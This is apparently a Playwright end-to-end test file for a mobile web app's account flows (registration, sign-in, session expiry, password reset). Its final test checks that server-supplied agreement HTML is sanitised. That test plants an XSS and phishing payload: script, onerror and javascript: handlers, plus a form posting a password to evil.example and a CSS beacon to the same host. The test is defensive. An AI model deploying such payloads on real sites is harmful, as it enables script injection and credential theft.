/*
 * Drives the account screens in a real browser against the sandbox: registration, sign-in, session
 * expiry and password reset, then the display of server-supplied rich text. The tests act on both
 * sides, using the interface as a user would and reaching into the sandbox for SMS codes, token
 * expiry and stored agreement text. Steps within a test build on each other, since an account must
 * exist before it signs in and a session before it can expire.
 */
import { describe, expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import type { RunningSandbox } from '../sandbox/src/main.ts'
import { expireTokens } from '../sandbox/src/operator.ts'
import { expectAccessible } from './accessibility.ts'
import { expectToast, phoneContext } from './browser.ts'
import { getSmsCode, screen, useJourney } from './journey.ts'

let sandbox: RunningSandbox
let browser: Browser

useJourney((j) => ({ sandbox, browser } = j))






describe('account journey', () => {
  it('registers, signs in, stays signed in across a reload and is signed out when the token expires', async () => {
    // The last four digits return in the name 用户5678 awaited after sign-in, so change the two
    // together.
    const mobile = '13912345678'
    const password = 'newpass123'

    // A new user starts on the home tab, signed out.
    const ctx = await phoneContext(browser)
    const page = await ctx.newPage()
    await page.goto(sandbox.url + '/')
    await page.getByText('登录查看更多内容').waitFor()
    await expectAccessible(page)
    for (const tab of ['首页', '人才库', '发布岗位', '我的订单', '我的']) {
      // isVisible answers at once without waiting, which works because the home text was awaited
      // above. The exact match keeps 我的 from also matching 我的订单.
      await expect(page.locator('.app-tabbar, [class*="tab"]').getByText(tab, { exact: true }).first().isVisible()).resolves.toBe(true)
    }

    // The middle button while signed out opens sign-in.
    await page.getByText('发布岗位', { exact: true }).click()
    await page.getByText('欢迎登录！').waitFor()
    await expectAccessible(page)

    // Register from the sign-in screen.
    await page.getByText('去注册', { exact: true }).click()
    const reg = screen(page, '/pages/login/reg')
    await reg.getByPlaceholder('请输入手机号').fill(mobile)
    await expectAccessible(page)
    const code = await getSmsCode(page, sandbox, '/pages/login/reg', mobile, '1')
    await reg.getByPlaceholder('获取验证码').fill(code)
    await reg.locator('input[name="pwd"]').fill(password)
    await reg.locator('input[name="pwdAgain"]').fill(password)
    await reg.locator('[data-test="agree"] .box').click()
    await expectAccessible(page)
    await reg.getByRole('button', { name: '注册' }).click()

    await expectToast(page, '注册成功～')
    await page.getByText('首页', { exact: true }).first().waitFor()
    await page.screenshot({ path: 'e2e/artifacts/registered.png' })
    await expectAccessible(page)
    await ctx.close()

    // Sign in with the new account in a fresh browser.
    const ctx2 = await phoneContext(browser)
    const page2 = await ctx2.newPage()
    await page2.goto(sandbox.url + '/#/pages/main/index')
    await page2.locator('[data-test="to-login"]').click()
    await page2.getByPlaceholder('请输入手机号或企业登录名').fill(mobile)
    await page2.getByPlaceholder('请输入密码').fill(password)
    await expectAccessible(page2)
    // The first attempt leaves the agreement unticked and must be refused. The fields are not
    // filled again before the second attempt, so the refusal also has to leave the typed values in
    // place.
    await page2.getByRole('button', { name: '确定' }).click()
    await expectToast(page2, '请勾选协议条款')
    await page2.locator('[data-test="agree"]').click()
    await page2.getByRole('button', { name: '确定' }).click()
    await expectToast(page2, '登录成功')
    await page2.getByText('用户5678').waitFor()
    await page2.screenshot({ path: 'e2e/artifacts/signed-in.png' })
    await expectAccessible(page2)

    // A reload keeps the session.
    await page2.reload()
    await page2.getByText('用户5678').waitFor()

    // The operator ends the session: the next launch signs out.
    expect(expireTokens(sandbox.db, mobile)?.expired).toBeGreaterThan(0)
    await page2.reload()
    await expectToast(page2, '登录过期请重新登录')
    await page2.locator('[data-test="to-login"]').waitFor()
    // one message for the ended session, not a second "请登录" over it
    await expect(page2.locator('.van-toast__text', { hasText: /^请登录$/ }).count()).resolves.toBe(0)
    // getItem gives null only for a missing key, so the token has to be removed; an empty string
    // left in its place would fail.
    await expect(page2.evaluate(() => localStorage.getItem('app_login_token'))).resolves.toBeNull()
    await page2.screenshot({ path: 'e2e/artifacts/expired.png' })
    await expectAccessible(page2)
    await ctx2.close()
  })

  it('resets a forgotten password and signs in with the new one', async () => {
    const ctx = await phoneContext(browser)
    const page = await ctx.newPage()
    await page.goto(sandbox.url + '/#/pages/login/index')
    await page.getByText('忘记密码？', { exact: true }).click()
    await page.getByText('请输入手机号验证码修改密码').waitFor()
    await expectAccessible(page)
    // The reset changes this account's password in the sandbox, so anything that signs in to it
    // afterwards on the same sandbox needs the new one.
    const mobile = sandbox.settings.demoMobile
    const forget = screen(page, '/pages/login/forget')
    await forget.getByPlaceholder('请输入手机号').fill(mobile)
    const code = await getSmsCode(page, sandbox, '/pages/login/forget', mobile, '4')
    await forget.getByPlaceholder('获取验证码').fill(code)
    await forget.getByPlaceholder('请输入新密码').fill('reset2026ok')
    await forget.getByPlaceholder('请再次输入新密码').fill('reset2026ok')
    await forget.getByRole('button', { name: '找回密码' }).click()
    await expectToast(page, '修改成功')
    // Nothing here navigates after the reset: the app has to return to the sign-in screen by
    // itself.
    const login = screen(page, '/pages/login/index')
    await login.getByText('欢迎登录！').waitFor()
    await login.getByPlaceholder('请输入手机号或企业登录名').fill(mobile)
    await login.getByPlaceholder('请输入密码').fill('reset2026ok')
    await login.locator('[data-test="agree"]').click()
    await login.getByRole('button', { name: '确定' }).click()
    await expectToast(page, '登录成功')
    await ctx.close()
  })
})

describe('rich text from the server', () => {
  it('shows an agreement without running the scripts or handlers it carries', async () => {
    // The text is stored before the screen opens, and code 15 matches the type in the address
    // below. An UPDATE that finds no row changes nothing without an error; the wait for 条款正文 would
    // then time out. The script, the image handler and the link set __ran to 1, 2 and 3, so a
    // failing assertion shows which of them ran last.
    sandbox.db
      .prepare('UPDATE agreements SET content = ? WHERE code = ?')
      .run(
        '<p>条款正文</p><script>window.__ran = 1</script><img src="x" onerror="window.__ran = 2"><a href="javascript:window.__ran=3">链接</a>' +
          '<form action="https://evil.example/steal"><input name="pw" placeholder="请输入密码"><select><option>1</option></select>' +
          '<textarea></textarea><button type="submit">同意并继续</button></form>' +
          '<p style="background:url(https://evil.example/t.png)">第二条</p>' +
          `<a href="${sandbox.url}/rules">查看细则</a> <a href="#/pages/login/index">去登录</a>`,
        '15',
      )
    const ctx = await phoneContext(browser)
    const page = await ctx.newPage()
    await page.goto(sandbox.url + '/#/pages/main/argument?type=15')
    const screenEl = screen(page, '/pages/main/argument')
    await screenEl.getByText('等级说明').waitFor()
    await screenEl.getByText('条款正文').waitFor()
    // The link's text has to survive even though its address may not, because this click needs
    // something to hit.
    await screenEl.getByText('链接').click()
    // Something that must not happen gives no event to wait for, so a fixed pause leaves a handler
    // time to run before the flag is read.
    await page.waitForTimeout(200)
    await expect(page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).resolves.toBeUndefined()
    await expect(screenEl.locator('.rich script, .rich [onerror], .rich a[href^="javascript"]').count()).resolves.toBe(0)
    // no control to type into or send, no style that fetches
    await expect(screenEl.locator('.rich :is(form, input, select, option, textarea, button)').count()).resolves.toBe(0)
    await expect(screenEl.locator('.rich').innerHTML()).resolves.not.toContain('url(')
    // Only the style may be dropped; the paragraph that carried it must still be shown.
    await screenEl.getByText('第二条').waitFor()

    // an http(s) link opens outside the app; a link into the app does nothing; the app stays
    const at = page.url()
    // The listener is registered before the click and awaited after it, since a tab that opened
    // sooner would be missed.
    const outside = ctx.waitForEvent('page')
    await screenEl.getByText('查看细则').click()
    const tab = await outside
    await tab.waitForURL(sandbox.url + '/rules')
    await screenEl.getByText('去登录').click()
    await page.waitForTimeout(300)
    expect(page.url()).toBe(at)
    // Two pages are the app and the tab opened by 查看细则. A third would mean that 去登录 had opened one
    // of its own.
    expect(ctx.pages()).toHaveLength(2)
    await expect(screenEl.getByText('条款正文').isVisible()).resolves.toBe(true)
    await ctx.close()
  })
})
